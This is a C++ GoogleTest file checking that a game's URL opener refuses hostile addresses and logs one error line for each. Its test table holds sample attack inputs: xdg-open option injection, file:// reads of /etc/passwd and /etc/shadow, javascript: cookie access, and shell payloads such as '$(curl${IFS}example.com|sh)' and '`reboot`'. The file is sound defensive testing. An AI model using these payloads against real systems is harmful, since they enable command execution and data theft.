#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "platform/services/Log.h"
#include "platform/services/UrlOpener.h"

// Addresses the game could be handed by downloaded or edited data, beyond the refusals
// tests/platform/services/UrlOpenerTest.cpp checks: what xdg-open would take for an option,
// dangerous schemes in any letter case, and lines a shell would run. None may reach the
// opener, and each is named in one error line. The opener is replaced for the test: no
// browser is started whatever happens.
namespace platform {
namespace {

struct HostileUrl {
    const char* url;
    const char* shown;  // how the log line names it
};

const HostileUrl kHostileUrls[] = {
    {"-", "-"},
    {"--help", "--help"},
    {"--version https://example.com", "--version https://example.com"},
    {"-https://example.com/", "-https://example.com/"},
    {"\t--help", "?--help"},
    {"https://example.com\n--help", "https://example.com?--help"},
    {"FILE:///etc/passwd", "FILE:///etc/passwd"},
    {"File://localhost/etc/shadow", "File://localhost/etc/shadow"},
    {"JavaScript:alert(document.cookie)", "JavaScript:alert(document.cookie)"},
    {"jAvAsCrIpT://https://example.com", "jAvAsCrIpT://https://example.com"},
    {"data:text/html,<script>alert(1)</script>", "data:text/html,<script>alert(1)</script>"},
    {"vbscript://msgbox(1)", "vbscript://msgbox(1)"},
    {"intent://scan/#Intent;scheme=zxing;end", "intent://scan/#Intent;scheme=zxing;end"},
    {"`reboot`", "`reboot`"},
    {"$(curl${IFS}example.com|sh)", "$(curl${IFS}example.com|sh)"},
};

// Takes what would be opened for the scope, then puts xdg-open back.
class RecordingLauncher {
public:
    RecordingLauncher() {
        SetUrlLauncherForTests([this](const std::string& url) {
            opened_.push_back(url);
            return true;
        });
    }
    ~RecordingLauncher() { SetUrlLauncherForTests({}); }
    RecordingLauncher(const RecordingLauncher&) = delete;
    RecordingLauncher& operator=(const RecordingLauncher&) = delete;

    const std::vector<std::string>& Opened() const { return opened_; }

private:
    std::vector<std::string> opened_;
};

TEST(HostileUrls, NoneIsOpenedAndEachIsNamedInOneErrorLine) {
    const RecordingLauncher launcher;
    for (const HostileUrl& c : kHostileUrls) {
        SCOPED_TRACE(c.url);
        const ScopedLogCapture log;
        EXPECT_FALSE(OpenUrl(c.url));
        const std::vector<LogLine> lines = log.Lines();
        ASSERT_EQ(lines.size(), 1u);
        EXPECT_EQ(lines[0].level, LogLevel::Error);
        EXPECT_EQ(lines[0].text, std::string("Refusing to open the address \"") + c.shown + "\"");
    }
    EXPECT_TRUE(launcher.Opened().empty());
}

}  // namespace
}  // namespace platform
